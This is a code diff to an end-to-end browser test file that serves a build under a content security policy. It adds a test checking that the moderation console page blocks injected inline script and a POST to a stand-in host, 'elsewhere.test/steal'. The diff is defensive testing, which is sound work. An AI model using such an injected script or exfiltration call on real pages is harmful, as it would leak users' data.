@@ -13,6 +13,7 @@ import { join, resolve } from 'node:path';
 import { after, before, test } from 'node:test';
 import type { Browser, Page } from 'playwright-core';
 
+import { contentSecurityPolicy } from '../scripts/web/contentSecurityPolicy';
 import { startDatabase, type TestDatabase } from '../supabase/tests/harness';
 import { createRestBridge, type RestBridge } from '../supabase/tests/restBridge';
 import {
@@ -67,23 +68,28 @@ before(async () => {
   // Codes without the minute's wait: a journey links an address and signs in with it at once.
   bridge = await createRestBridge(db, { url, key: KEY, codeIntervalMs: 0 });
   // The API paths go to the bridge, as supabase-js sends them; anything else is the export.
-  server = await serveExport(buildExport(SERVER_EXPORT), async (req, res, path) => {
-    if (!path.startsWith('/auth/v1/') && !path.startsWith('/rest/v1/')) return false;
-    const headers = new Headers();
-    for (const [name, value] of Object.entries(req.headers)) {
-      if (typeof value === 'string') headers.set(name, value);
-    }
-    const sent = await body(req);
-    const search = new URL(req.url ?? '/', url).search;
-    const answer = await bridge.fetch(`${url}${path}${search}`, {
-      method: req.method ?? 'GET',
-      headers,
-      ...(sent.length > 0 ? { body: sent.toString('utf8') } : {}),
-    });
-    res.writeHead(answer.status, Object.fromEntries(answer.headers.entries()));
-    res.end(Buffer.from(await answer.arrayBuffer()));
-    return true;
-  });
+  server = await serveExport(
+    buildExport(SERVER_EXPORT),
+    async (req, res, path) => {
+      if (!path.startsWith('/auth/v1/') && !path.startsWith('/rest/v1/')) return false;
+      const headers = new Headers();
+      for (const [name, value] of Object.entries(req.headers)) {
+        if (typeof value === 'string') headers.set(name, value);
+      }
+      const sent = await body(req);
+      const search = new URL(req.url ?? '/', url).search;
+      const answer = await bridge.fetch(`${url}${path}${search}`, {
+        method: req.method ?? 'GET',
+        headers,
+        ...(sent.length > 0 ? { body: sent.toString('utf8') } : {}),
+      });
+      res.writeHead(answer.status, Object.fromEntries(answer.headers.entries()));
+      res.end(Buffer.from(await answer.arrayBuffer()));
+      return true;
+    },
+    // As the host serves the build: the journeys run under the policy.
+    { 'content-security-policy': contentSecurityPolicy(url) },
+  );
   browser = await launch({
     // As a page on 127.0.0.1 is: random UUIDs and the crypto API need a secure context.
     args: [`--unsafely-treat-insecure-origin-as-secure=${url}`],
@@ -302,6 +308,35 @@ test('two people cross, match, chat and report through the real procedures; a mo
 
   await finish(desk);
   await finish(bruno);
+});
+
+test('the console page runs only its own scripts and reaches only itself and the backend', async () => {
+  const tab = await openTab(browser, 'server-policy');
+  const { page } = tab;
+  await page.goto(`${url}/moderazione`);
+  await byRole(page, 'button', 'Inviami il codice').waitFor();
+  // What a name or note smuggled into the page would try: run inline code, call out.
+  const tried = await page.evaluate(async () => {
+    const script = document.createElement('script');
+    script.textContent = 'window.__ran = true;';
+    document.body.appendChild(script);
+    let called = true;
+    try {
+      await fetch('http://elsewhere.test/steal', { method: 'POST', body: 'x' });
+    } catch {
+      called = false;
+    }
+    return { ran: (window as unknown as { __ran?: boolean }).__ran === true, called };
+  });
+  assert.deepEqual(tried, { ran: false, called: false });
+  // The only errors are the policy's own reports of what it stopped.
+  const refusals = tab.errors.splice(0);
+  assert.ok(refusals.length > 0, 'the policy reported what it refused');
+  assert.deepEqual(
+    refusals.filter((e) => !/Content Security Policy|Failed to fetch/.test(e)),
+    [],
+  );
+  await finish(tab);
 });
 
 test('one person, two phones: an email linked on the first, signed in on the second, the first ends', async () => {
